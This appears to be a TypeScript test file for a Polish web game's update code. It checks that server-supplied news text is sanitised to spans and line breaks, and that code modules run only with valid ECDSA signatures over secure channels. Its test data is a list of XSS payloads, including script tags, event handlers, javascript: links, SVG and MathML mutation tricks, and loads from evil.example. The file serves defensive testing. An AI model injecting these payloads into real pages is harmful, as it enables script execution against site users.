/*
 * Checks what the page accepts from the update server: formatted texts, which must come out as
 * plain text, line breaks and coloured spans, and code modules, which may run only with a valid
 * signature. The text tests feed markup to the cleaner or stub the text request, then read the
 * resulting page. The module tests make a fresh key pair, serve signed bytes through a stubbed
 * fetch, and replace the import step with one that records what ran. The shared table of page
 * operations is copied once and restored after each module test, since a successful update
 * overwrites its entries.
 */
import { generateKeyPairSync, webcrypto } from 'node:crypto';
import { afterEach, beforeEach, describe, expect, it, vi, type MockInstance } from 'vitest';
import * as http from '../platform/http';
import { look } from '../platform/view';
import { displayed, loadPage } from '../test/page';
import { ops } from './start_page';
import { signature } from '../scripts/kostrun-plugin.mjs';
import { aktualizuj, bezpieczny_kanal, bezpieczny_tekst, content_load, klucz_modulow, MODULY, podpis_wazny, podpisana_tresc, przejmij, wykonawca } from './update';

// Every hostile piece a news text or a change list might carry.
const XSS: readonly (readonly [string, string])[] = [
  ['script', '<script>window.__pwned = 1</script>tekst'],
  ['script, upper case', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>tekst'],
  ['img onerror', '<img src=x onerror="window.__pwned = 1">tekst'],
  ['event handler on a span', '<span onmouseover="window.__pwned = 1" style="color:red">tekst</span>'],
  ['event handler on a spam', '<spam onclick="window.__pwned = 1" style="color:red">tekst</spam>'],
  ['javascript: link', '<a href="javascript:window.__pwned = 1">tekst</a>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned = 1</script>"></iframe>tekst'],
  ['svg onload', '<svg onload="window.__pwned = 1"><circle r="5"/></svg>tekst'],
  ['svg script', '<svg><script>window.__pwned = 1</script></svg>tekst'],
  ['svg animate href', '<svg><a><animate attributeName="href" values="javascript:window.__pwned = 1"/><text>x</text></a></svg>tekst'],
  ['math mglyph', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 1"></style></mglyph></table></mtext></math>tekst'],
  ['style element', '<style>body { display: none }</style>tekst'],
  ['style url', '<span style="background: url(https://evil.example/x.png); color: red">tekst</span>'],
  ['style overlay', '<spam style="position: fixed; inset: 0; z-index: 99999; color: red">tekst</spam>'],
  ['colour with a url', '<span style="color: url(javascript:alert(1))">tekst</span>'],
  ['colour with an expression', '<span style="color: expression(alert(1))">tekst</span>'],
  ['form', '<form action="https://evil.example"><input name="x"><button>tekst</button></form>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">tekst'],
  ['object data', '<object data="javascript:window.__pwned = 1"></object>tekst'],
  ['template', '<template><img src=x onerror="window.__pwned = 1"></template>tekst'],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">tekst</noscript>'],
  ['base href', '<base href="https://evil.example/">tekst'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">tekst'],
];

/**
 * The box is never attached to the page, so the tests inspect the cleaned nodes alone, with no
 * page styles or neighbours involved.
 */
async function rendered(markup: string): Promise<HTMLElement> {
  const box = document.createElement('div');
  box.append(await bezpieczny_tekst(markup));
  return box;
}

describe('formatted text from the update server', () => {
  it.each(XSS)('%s: nothing that can run, load or navigate is left', async (_name, markup) => {
    const box = await rendered(markup);
    // This is an allow list, not a search for known bad pieces: a surviving element must be a line
    // break or a span, and its only attribute a style holding one colour word, such as "color:
    // red;". A numeric colour would fail this pattern, so samples added to the list should use
    // named colours.
    for (const e of box.querySelectorAll('*')) {
      expect(['BR', 'SPAN']).toContain(e.tagName);
      for (const a of e.attributes) {
        expect(a.name).toBe('style');
        expect(a.value).toMatch(/^color: [a-z]+;$/);
      }
    }
    // Looks at the serialised result as a whole, so script source left behind as visible text
    // fails too, not just live elements and attributes.
    expect(box.innerHTML).not.toMatch(/url\(|javascript:|expression|onerror|onload/i);
  });

  it('keeps the text, the line breaks and the coloured pieces', async () => {
    // Three conversions in one sample: the game's own spam tag becomes a span, the unsupported
    // bold tag goes but its text stays, and #f80 is written out as rgb(255, 136, 0), since f
    // doubles to ff and 8 to 88.
    const box = await rendered('<spam style="color: gold">Wersja 2.1.8</spam><br>- nowe <span style="color:#f80">wydarzenie</span><br><b>gruby</b>');
    expect(box.innerHTML).toBe(
      '<span style="color: gold;">Wersja 2.1.8</span><br>- nowe <span style="color: rgb(255, 136, 0);">wydarzenie</span><br>gruby',
    );
  });
});

describe('the news and the change list', () => {
  // Answers by a piece of the URL, so the random version number in the query doesn't matter. Null
  // stands for a failed request, and the event file gets it in both tests.
  function answers(news: string | null, changes: string | null): MockInstance<typeof http.getText> {
    return vi
      .spyOn(http, 'getText')
      .mockImplementation((url: string) =>
        Promise.resolve(url.includes('news.txt') ? news : url.includes('test.txt') ? changes : null),
      );
  }

  beforeEach(() => {
    // The fake clock has to be in place before the page loads and content_load runs, or timers
    // they start would be real and runAllTimersAsync would not advance them.
    vi.useFakeTimers();
    loadPage('index', ['start.css']);
  });
  afterEach(() => vi.useRealTimers());

  it('shows both texts and the news box\'s close button, and asks for the event file', async () => {
    const get = answers('Nowe <spam style="color: red">wieści</spam><script>window.__pwned = 1</script>', 'Lista<br>zmian');
    content_load();
    // Runs timers and pending promises together until none are left, so the texts have arrived and
    // the fades have ended before the page is read.
    await vi.runAllTimersAsync();
    expect(document.getElementById('ajax')?.innerHTML).toBe('Nowe <span style="color: red;">wieści</span>');
    expect(document.getElementById('changes_list')?.innerHTML).toBe('Lista<br>zmian');
    expect(displayed('update_info')).toBe(true);
    expect(look('update_info').opacity).toBe(1);
    // Cuts everything up to the last "kostrun/", which leaves the file name and query whatever
    // server is configured.
    const urls = get.mock.calls.map(([u]) => String(u).replace(/^.*kostrun\//, ''));
    expect(urls).toEqual([expect.stringMatching(/^test\.txt\?v=\d{1,3}$/), expect.stringMatching(/^news\.txt\?v=\d{1,3}$/), 'mob.json?format=json']);
  });

  it('without the server the notice, the placeholder and the hidden close button stay', async () => {
    answers(null, null);
    content_load();
    await vi.runAllTimersAsync();
    // With null answers the page keeps what its markup already held, so these expected texts come
    // from the page itself, not from the update code.
    expect(document.getElementById('ajax')?.textContent).toContain('Blad wczytywania...');
    expect(document.getElementById('changes_list')?.textContent).toBe('Wersja 2.1.5');
    expect(displayed('update_info')).toBe(false);
  });
});

describe('the signed modules', () => {
  const subtle = webcrypto.subtle;
  let pair: CryptoKeyPair;
  let spki: string;
  // A shallow copy is enough, because an update swaps whole functions. It also serves as the
  // reference for "unchanged" in the tests below.
  const saved = { ...ops };
  const b64 = (buf: ArrayBuffer): string => Buffer.from(buf).toString('base64');

  // The public key goes into the environment in the form the page reads, base64 of its SPKI
  // export. The pair is made extractable because that export is needed.
  beforeEach(async () => {
    pair = (await subtle.generateKey({ name: 'ECDSA', namedCurve: 'P-256' }, true, ['sign', 'verify'])) as CryptoKeyPair;
    spki = b64(await subtle.exportKey('spki', pair.publicKey));
    vi.stubEnv('VITE_MODULES_KEY', spki);
  });
  afterEach(() => {
    // Puts replaced operations back, but would not remove a name that had been added, which is one
    // more reason the tests check that no foreign name gets in.
    Object.assign(ops, saved);
    vi.unstubAllEnvs();
    vi.unstubAllGlobals();
  });

  // A module's body is just the text "module main" and the like. The stubbed import reads the name
  // back out of it, so a test can tell whose bytes ran, whatever URL they came from.
  const bytesOf = (name: string): Uint8Array<ArrayBuffer> => new TextEncoder().encode(`module ${name}`);
  /** A module's signature as the build makes it: over its name and its bytes. */
  const sign = async (name: string, bytes: Uint8Array<ArrayBuffer>, key = pair.privateKey): Promise<string> =>
    b64(await subtle.sign({ name: 'ECDSA', hash: 'SHA-256' }, key, podpisana_tresc(name, bytes.buffer)));

  /** Serves each module's bytes and signature; returns the URLs asked for. */
  async function serve(
    sigs: Partial<Record<string, (bytes: Uint8Array<ArrayBuffer>) => Promise<string | null>>> = {},
    bytesFrom: Partial<Record<string, string>> = {},
  ): Promise<string[]> {
    const files = new Map<string, Uint8Array>();
    const signatures = new Map<string, string | null>();
    for (const name of MODULY) {
      // By default a module is served its own bytes; an entry in bytesFrom makes it answer with
      // another module's, while the URL keeps the first name.
      const bytes = bytesOf(bytesFrom[name] ?? name);
      files.set(name, bytes);
      // The signature maker receives the bytes really served. Without an override the signature is
      // valid for this name; a null result later becomes a 404.
      signatures.set(name, await (sigs[name] ?? ((b) => sign(name, b)))(bytes));
    }
    const asked: string[] = [];
    const answer = (url: string): Response => {
      // Recorded before the URL is matched, so a request for anything unexpected is counted as
      // well.
      asked.push(url);
      // For ".../kostrun/js/main.js.sig?v=12" the first group is "main" and the second ".sig";
      // without the suffix the second is undefined and the module body is sent. The host is not
      // matched, so the same stub serves any configured server.
      const m = /kostrun\/js\/(\w+)\.js(\.sig)?\?v=\d+$/.exec(url);
      if (!m) return new Response(null, { status: 404 });
      if (m[2]) {
        const s = signatures.get(m[1]);
        return s === null || s === undefined ? new Response(null, { status: 404 }) : new Response(s);
      }
      return new Response(files.get(m[1]) as BodyInit);
    };
    vi.stubGlobal('fetch', vi.fn((url: string) => Promise.resolve(answer(String(url)))));
    return asked;
  }

  // each module replaces the operation named after it, and tries one that is not the page's
  function modules(): { ran: string[]; thrower?: string } {
    // Returned to the test as a live object: the stub reads thrower when a module is imported, so
    // a test may set it after calling this function.
    const seen: { ran: string[]; thrower?: string } = { ran: [] };
    vi.spyOn(wykonawca, 'importuj').mockImplementation((bytes: ArrayBuffer) => {
      const name = new TextDecoder().decode(bytes).replace('module ', '');
      // Rejects before the name is recorded, so a throwing module never appears in ran.
      if (name === seen.thrower) return Promise.reject(new Error('broken module'));
      seen.ran.push(name);
      const op = { main: 'changes_show', new_functions: 'thundera', dane: 'close_sql' }[name] as keyof typeof ops;
      // Besides its one permitted operation each module offers a function under an unlisted name
      // and a plain string, neither of which may end up among the page's operations.
      return Promise.resolve({ [op]: () => `${name}'s ${op}`, localStorage_clear: () => localStorage.clear(), wersja: '9' });
    });
    return seen;
  }

  it('runs every module whose signature holds, from the bytes it checked, and takes only the page\'s operations', async () => {
    const asked = await serve();
    const seen = modules();
    await aktualizuj();
    // Sorted because the order in which the modules run is not part of what is checked.
    expect(seen.ran.sort()).toEqual(['dane', 'main', 'new_functions']);
    expect((ops.changes_show as unknown as () => string)()).toBe("main's changes_show");
    expect((ops.thundera as unknown as () => string)()).toBe("new_functions's thundera");
    expect(ops).not.toHaveProperty('localStorage_clear');
    expect(ops).not.toHaveProperty('wersja');
    // one request for each module and one for its signature, never a second fetch of what runs
    expect(asked).toHaveLength(6);
  });

  // Each row makes the signature served for new_functions only; main and dane keep valid ones. The
  // wrong-length row sends 32 bytes, whereas a P-256 signature in WebCrypto's raw form has 64.
  it.each([
    ['a signature of other bytes', () => sign('new_functions', new TextEncoder().encode('something else'))],
    ['a signature by another key', async () => {
      const other = (await subtle.generateKey({ name: 'ECDSA', namedCurve: 'P-256' }, true, ['sign'])) as CryptoKeyPair;
      return sign('new_functions', bytesOf('new_functions'), other.privateKey);
    }],
    ['a signature of the bare bytes, without the name', async () =>
      b64(await subtle.sign({ name: 'ECDSA', hash: 'SHA-256' }, pair.privateKey, bytesOf('new_functions')))],
    ['a signature that is not base64', () => Promise.resolve('%%% not a signature %%%')],
    ['a signature of the wrong length', () => Promise.resolve(b64(new Uint8Array(32).buffer))],
    ['no signature at all', () => Promise.resolve(null)],
  ])('a module with %s is skipped while the others run', async (_name, bad) => {
    await serve({ new_functions: bad });
    const seen = modules();
    await aktualizuj();
    expect(seen.ran.sort()).toEqual(['dane', 'main']);
    expect(ops.thundera).toBe(saved.thundera);
    // Shows that the update did take effect for the other modules; without it, an update that
    // replaced nothing could pass the check above.
    expect(ops.changes_show).not.toBe(saved.changes_show);
  });

  it('a validly signed module offered under another module\'s name does not run', async () => {
    // the server answers for new_functions with main's bytes and main's own signature
    await serve({ new_functions: (b) => sign('main', b) }, { new_functions: 'main' });
    const seen = modules();
    await aktualizuj();
    // Had the swapped module run, its bytes would have been recorded as a second "main", so the
    // single entry proves that only the real one was imported.
    expect(seen.ran.sort()).toEqual(['dane', 'main']);
    expect(ops.thundera).toBe(saved.thundera);
  });

  it('the build\'s signer and the page\'s check agree on what is signed', async () => {
    const { privateKey, publicKey } = generateKeyPairSync('ec', { namedCurve: 'P-256' });
    const key = await klucz_modulow(publicKey.export({ type: 'spki', format: 'der' }).toString('base64'));
    const bytes = bytesOf('main');
    // The signer is given the file name "main.js" and the check the bare "main", so both must
    // arrive at the same signed name. Changing how either side builds the signed content breaks
    // this test.
    const sig = signature('main.js', Buffer.from(bytes), privateKey);
    expect(await podpis_wazny(key!, 'main', bytes.buffer, sig)).toBe(true);
    // Same key, bytes and signature, but another name: this must fail because the name is part of
    // what is signed.
    expect(await podpis_wazny(key!, 'dane', bytes.buffer, sig)).toBe(false);
  });

  it.each([
    ['https of another origin', 'https://updates.example/', true],
    ['the page\'s own origin', `${window.location.origin}/`, true],
    ['plain http of another origin', 'http://updates.example/', false],
    ['plain http of the page\'s host on another port', `http://${window.location.hostname}:9/`, false],
  ])('modules from %s are asked for: %s', async (_name, server, allowed) => {
    // The rule is tested directly first and then through a whole update, where a refused channel
    // must lead to no request at all, not merely to discarded answers.
    expect(bezpieczny_kanal(`${server}kostrun/js/`)).toBe(allowed);
    vi.stubEnv('VITE_UPDATE_SERVER', server);
    const asked = await serve();
    const seen = modules();
    await aktualizuj();
    expect(asked.length > 0).toBe(allowed);
    if (!allowed) expect(seen.ran).toEqual([]);
  });

  it('a module that throws while it loads changes nothing, and the others still run', async () => {
    await serve();
    const seen = modules();
    seen.thrower = 'main';
    await aktualizuj();
    // The rejected import leaves its operation as it was, and the failure stays with that one
    // module.
    expect(ops.changes_show).toBe(saved.changes_show);
    expect(seen.ran.sort()).toEqual(['dane', 'new_functions']);
  });

  it.each([
    ['no key', () => vi.stubEnv('VITE_MODULES_KEY', '')],
    ['a damaged key', () => vi.stubEnv('VITE_MODULES_KEY', 'AAAA')],
    ['no WebCrypto', () => vi.stubGlobal('crypto', {})],
  ])('with %s nothing is fetched and nothing runs', async (_name, breakIt) => {
    const asked = await serve();
    const seen = modules();
    // Applied after serve has signed the modules, so the valid answers are ready and only the
    // page's own precondition is broken when the update starts.
    breakIt();
    await aktualizuj();
    expect(seen.ran).toEqual([]);
    expect(asked).toEqual([]);
    // Functions compare by identity here, so a single replaced operation would fail the test.
    expect(ops).toEqual(saved);
  });

  it('a module may replace only the page\'s listed operations', () => {
    // Calls the merging step directly. Only game is both listed and a function: mobile has the
    // wrong type and fetch isn't listed. In an object literal, __proto__ sets the prototype
    // instead of adding a key, so evil is an inherited property and must not be copied either.
    przejmij({ mobile: 'not a function', game: () => undefined, fetch: () => undefined, __proto__: { evil: 1 } });
    expect(ops.mobile).toBe(saved.mobile);
    expect(ops.game).not.toBe(saved.game);
    expect(Object.keys(ops).sort()).toEqual(Object.keys(saved).sort());
  });
});
